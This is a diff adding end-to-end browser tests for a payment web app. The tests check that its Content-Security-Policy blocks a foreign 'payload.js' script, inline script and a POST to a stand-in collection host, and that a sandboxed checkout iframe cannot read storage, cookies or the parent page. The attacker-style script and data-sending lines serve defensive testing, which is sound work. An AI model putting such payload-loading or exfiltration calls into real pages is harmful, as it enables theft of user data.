@@ -1,0 +1,116 @@
+import { randomPhone, registerGuest, topScreen } from '../support/app';
+import { expect, test } from '../support/guarded_test';
+import { methodSheet, openActivation } from '../support/screens';
+
+// a 1×1 transparent PNG, as a member's avatar from elsewhere would come
+const PIXEL = Buffer.from(
+  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
+  'base64',
+);
+
+test('the page’s policy runs no script from elsewhere or inline, sends nowhere else, shows avatars', async ({
+  page,
+}) => {
+  await page.route('https://avatars.example.net/**', (route) =>
+    route.fulfill({ contentType: 'image/png', body: PIXEL }),
+  );
+  await page.goto('/');
+  const outcome = await page.evaluate(async () => {
+    const violations: string[] = [];
+    document.addEventListener('securitypolicyviolation', (event) => {
+      violations.push(event.effectiveDirective);
+    });
+    const loads = (element: HTMLScriptElement | HTMLImageElement) =>
+      new Promise<string>((resolve) => {
+        element.addEventListener('load', () => {
+          resolve('loaded');
+        });
+        element.addEventListener('error', () => {
+          resolve('blocked');
+        });
+        document.body.append(element);
+      });
+    const foreign = document.createElement('script');
+    foreign.src = 'https://scripts.example.net/payload.js';
+    const inline = document.createElement('script');
+    inline.textContent = 'window.inlineRan = true;';
+    document.body.append(inline);
+    let sent = 'sent';
+    try {
+      await fetch('https://collect.example.net/', { method: 'POST', body: 'x' });
+    } catch {
+      sent = 'blocked';
+    }
+    const avatar = document.createElement('img');
+    avatar.src = 'https://avatars.example.net/me.png';
+    const result = {
+      foreign: await loads(foreign),
+      inline: 'inlineRan' in window ? 'ran' : 'blocked',
+      sent,
+      avatar: await loads(avatar),
+    };
+    await new Promise((resolve) => setTimeout(resolve, 50));
+    return { ...result, violations: [...new Set(violations)].sort() };
+  });
+  expect(outcome).toEqual({
+    foreign: 'blocked',
+    inline: 'blocked',
+    sent: 'blocked',
+    avatar: 'loaded',
+    violations: ['connect-src', 'script-src-elem'],
+  });
+  // nor evaluated text (a test's own evaluation is exempt: it is read from the policy)
+  const policy = await page
+    .locator('meta[http-equiv="Content-Security-Policy"]')
+    .getAttribute('content');
+  expect(policy?.split(';').map((directive) => directive.trim())).toContain("script-src 'self'");
+});
+
+test('the checkout frame cannot read the app’s storage, nor reach the app’s page', async ({
+  page,
+  request,
+}) => {
+  const guest = await registerGuest(request);
+  const tab = await openActivation(page, guest);
+  await tab.getByRole('textbox', { name: 'Montant' }).fill('2500');
+  await tab.getByRole('textbox', { name: 'Numéro de téléphone' }).fill(randomPhone());
+  await tab.getByRole('button', { name: 'Activer mon compte' }).click();
+  await methodSheet(page).getByRole('button', { name: 'Payer avec Cinetpay' }).click();
+  await expect(page.getByRole('heading', { name: 'Payment Checkout' })).toBeVisible();
+  await expect(
+    page.frameLocator('iframe.checkout-frame').getByText('2\u202f500 XOF'),
+  ).toBeVisible();
+
+  // the session is in the app's storage…
+  const stored = await page.evaluate(() => Object.keys(localStorage).join(' '));
+  expect(stored).toContain('session');
+  // …and out of the frame's reach
+  const frame = page.frames().find((f) => f.url().endsWith('/checkout_frame.html'));
+  if (frame === undefined) throw new Error('no checkout frame');
+  const reach = await frame.evaluate(() => {
+    const attempt = (read: () => unknown): string => {
+      try {
+        return `read: ${String(read())}`;
+      } catch (error) {
+        return error instanceof Error ? error.name : 'refused';
+      }
+    };
+    return {
+      origin: window.origin,
+      localStorage: attempt(() => localStorage.length),
+      sessionStorage: attempt(() => sessionStorage.length),
+      cookie: attempt(() => document.cookie),
+      appStorage: attempt(() => window.parent.localStorage.length),
+      appPage: attempt(() => window.parent.document.title),
+    };
+  });
+  expect(reach).toEqual({
+    origin: 'null',
+    localStorage: 'SecurityError',
+    sessionStorage: 'SecurityError',
+    cookie: 'SecurityError',
+    appStorage: 'SecurityError',
+    appPage: 'SecurityError',
+  });
+  await expect(topScreen(page).getByRole('heading', { name: 'Payment Checkout' })).toBeVisible();
+});
